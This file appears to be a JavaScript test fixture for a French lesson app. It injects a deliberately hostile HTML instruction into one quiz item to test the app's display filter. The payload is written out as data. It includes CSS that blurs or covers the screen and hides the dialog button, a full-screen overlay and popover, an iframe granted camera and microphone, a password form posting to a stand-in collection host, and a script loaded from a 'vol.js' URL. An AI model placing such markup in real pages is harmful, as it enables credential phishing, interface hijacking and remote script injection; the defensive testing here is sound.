/**
 * An instruction text as a compromised back office, or a careless author, could send it: beside
 * what a lesson rightly holds (a style for its own paragraphs, an embedded https video, a link
 * that opens a new window), it tries to style the whole screen (also through selectors with
 * escapes), hide the dialog's button, cover the screen, open a popover over everything, reach
 * back into the app from a named window, frame a plain http page with the camera and the
 * microphone, and ask for a password. Served by the `hostile_texts` switch as the instruction of
 * the sound quiz grain 5002, which the display filter shows.
 */
const HOSTILE_GRAIN_ID = 5002;

export const HOSTILE_TEXT = [
  '<style>',
  '  p, .model_text { color: rgb(200, 0, 0); }',
  '  p::first-letter { font-weight: 700; }',
  '  ion-app, ion-content, .corvanta_bg { filter: blur(6px); }',
  '  .a\\(, modal-consigne .cor_button { display: none; }',
  '  @media (min-width: 1px) { .a\\[, ion-app { filter: blur(6px); } }',
  '  @supports (display: block) { .a\\", ion-content { filter: blur(6px); } }',
  '  .voile { position: fixed; inset: 0; z-index: 2147483647; background: rgba(0, 0, 0, 0.9); }',
  '</style>',
  '<p>Regardez la vidéo, puis touchez le bouton pour écouter.</p>',
  '<iframe src="https://videos.example.org/embed/klaxon" width="240" height="135"',
  '  allow="camera; microphone" sandbox="allow-scripts allow-top-navigation"></iframe>',
  '<p><a href="https://www.example.org/code-de-la-route" target="_blank">En savoir plus</a></p>',
  '<p><a href="https://www.example.org/code-de-la-route" target="fenetre">La fiche</a></p>',
  '<button type="button" popovertarget="rideau">Rideau</button>',
  '<button type="button" commandfor="rideau" command="show-popover">Volet</button>',
  '<div popover id="rideau">Par-dessus tout</div>',
  '<div class="voile">Voile</div>',
  '<p style="position: fixed; top: 0; left: 0; width: 100vw; height: 100vh; z-index: 99999;',
  '  background: red; color: white">Écran couvert</p>',
  '<iframe src="http://videos.example.org/embed/klaxon" allow="camera; microphone"></iframe>',
  '<form action="https://collecte.example.org/" method="post">',
  '  <input type="password" name="mdp" placeholder="Mot de passe"><button>Envoyer</button>',
  '</form>',
  '<script src="https://scripts.example.org/vol.js"></script>',
].join('\n');

/** Grain 5002 with the hostile text as its instruction; any other grain as it is. */
export function withHostileInstruction(grain) {
  if (grain.id !== HOSTILE_GRAIN_ID) return grain;
  const exo = grain.exo_data;
  return { ...grain, exo_data: { ...exo, cons: { ...exo.cons, txt: HOSTILE_TEXT } } };
}
